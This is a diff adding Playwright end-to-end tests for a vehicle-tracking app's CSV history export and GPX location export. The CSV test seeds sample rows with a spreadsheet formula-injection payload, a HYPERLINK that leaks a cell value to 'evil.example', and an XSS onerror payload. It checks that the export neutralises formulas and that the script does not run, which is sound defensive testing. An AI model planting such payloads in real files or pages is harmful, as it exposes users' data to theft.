@@ -1,0 +1,137 @@
+import { readFile } from 'node:fs/promises';
+import { join } from 'node:path';
+import type { Page } from '@playwright/test';
+import Papa from 'papaparse';
+import { validateXML } from 'xmllint-wasm';
+import { expect, test } from './fixtures';
+import { chooseDay, dateFields, daysAgo, pickVehicle, shown, signIn } from './journeys';
+
+// "Pool Car 4" reports on weekdays; no other journey uses it.
+const VEHICLE = 'Pool Car 4';
+
+async function openVehicle(page: Page) {
+  await signIn(page);
+  await pickVehicle(page, VEHICLE);
+  await expect(page.getByRole('heading', { name: VEHICLE })).toBeVisible();
+}
+
+async function chooseRange(page: Page, first: string, last: string) {
+  await chooseDay(page, dateFields(page).first(), first);
+  const answered = page.waitForResponse(/\/rest\/report\//);
+  await chooseDay(page, dateFields(page).nth(1), last);
+  await answered;
+}
+
+/** Presses the screen's Export and reads the file the browser saves. */
+async function exported(page: Page) {
+  const download = page.waitForEvent('download');
+  await shown(page.getByRole('button', { name: 'Export' })).click();
+  const file = await download;
+  const text = await readFile(await file.path(), 'utf8');
+  return { name: file.suggestedFilename(), text };
+}
+
+const FORMULA = '=HYPERLINK("http://evil.example/?leak="&A1,"Click for details")';
+
+/** 10,000 detail rows, the first few of them hostile or odd. */
+function detailRows() {
+  const odd: { event: string; address: string }[] = [
+    { event: FORMULA, address: '<img src=x onerror="window.__pwned=1">' },
+    { event: '@SUM(1+1)', address: `"Quoted", with commas\nand a line break` },
+    { event: 'Drive', address: 'Ул. Ленина 5 · 東京都港区 · 🚚 ' + 'x'.repeat(10_000) },
+  ];
+  return Array.from({ length: 10_000 }, (_, index) => ({
+    time: `12/01/2026 ${String((index % 12) + 1).padStart(2, '0')}:00:00 PM CST`,
+    event: 'Drive',
+    address: `${index} Main St, Dallas, TX`,
+    lat: 32.7 + index / 100_000,
+    long: String(-96.8 - index / 100_000),
+    speed: index % 80,
+    heading: 'NE',
+    mpg: 14.2,
+    batt: '12.6',
+    ...(odd[index] as Partial<(typeof odd)[number]> | undefined),
+  }));
+}
+
+test('vehicle history: nothing to export before a search; 10,000 detail rows download as CSV that parses back to them', async ({
+  page,
+}) => {
+  const rows = detailRows();
+  await page.route(/\/rest\/report\//, (route) =>
+    route.fulfill({ json: { status: 1, data: { report: { name: 'detail', rows } } } }),
+  );
+  await openVehicle(page);
+  await page.getByRole('tab', { name: 'More' }).click();
+  await page.getByRole('button', { name: 'Vehicle History' }).click();
+  await expect(page.getByRole('heading', { name: 'Vehicle History' })).toBeVisible();
+
+  await shown(page.getByRole('button', { name: 'Export' })).click();
+  await expect(page.getByText('There is nothing to export.')).toBeVisible();
+
+  await chooseRange(page, daysAgo(7), daysAgo(1));
+  await expect(
+    page.getByRole('list', { name: 'Report rows' }).getByRole('button').first(),
+  ).toBeVisible();
+  const { name, text } = await exported(page);
+
+  expect(name).toBe(`${VEHICLE} – Detail – ${daysAgo(7)} to ${daysAgo(1)}.csv`);
+  expect(
+    text.startsWith(
+      '\ufeffTime,Event,Address,Speed (mph),Heading,MPG,Battery,Latitude,Longitude\r\n',
+    ),
+  ).toBe(true);
+  const [heading, ...back] = Papa.parse<string[]>(text.trimEnd()).data;
+  expect(heading).toHaveLength(9);
+  // A cell that would start a formula is written after an apostrophe, which spreadsheets show
+  // as text; everything else comes back as it went.
+  const written = (value: string | number) =>
+    typeof value === 'string' && /^[=+\-@\t\r]/.test(value) && !/^-?\d+(\.\d+)?$/.test(value)
+      ? `'${value}`
+      : String(value);
+  expect(back).toEqual(
+    rows.map((row) =>
+      [
+        row.time,
+        row.event,
+        row.address,
+        row.speed,
+        row.heading,
+        row.mpg,
+        row.batt,
+        row.lat,
+        row.long,
+      ].map(written),
+    ),
+  );
+  expect(back[0][1]).toBe(`'${FORMULA}`);
+  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
+});
+
+test('locations: the markers download as a GPX 1.1 track that validates', async ({ page }) => {
+  await openVehicle(page);
+  await page.getByRole('tab', { name: 'Locations' }).click();
+  await expect(page.getByText('Start:', { exact: true })).toBeVisible();
+  await chooseRange(page, daysAgo(3), daysAgo(0));
+  const overLimit = page.getByText(/^More than 200 locations/);
+  if (await overLimit.isVisible()) await page.getByRole('button', { name: 'ok' }).click();
+  await expect(overLimit).toBeHidden();
+  const markers = await shown(page.getByTestId('map-marker')).count();
+  expect(markers).toBeGreaterThan(0);
+
+  const { name, text } = await exported(page);
+
+  expect(name).toBe(`${VEHICLE} – Locations – ${daysAgo(3)} to ${daysAgo(0)}.gpx`);
+  const schema = await readFile(
+    join(__dirname, '../src/screens/history/testing/gpx-1.1.xsd'),
+    'utf8',
+  );
+  const result = await validateXML({
+    xml: [{ fileName: 'track.gpx', contents: text }],
+    schema: [{ fileName: 'gpx-1.1.xsd', contents: schema }],
+  });
+  expect(result.errors).toEqual([]);
+  expect(result.valid).toBe(true);
+  expect(text.match(/<trkpt /g)).toHaveLength(markers);
+  expect(text.match(/<time>/g)).toHaveLength(markers);
+});
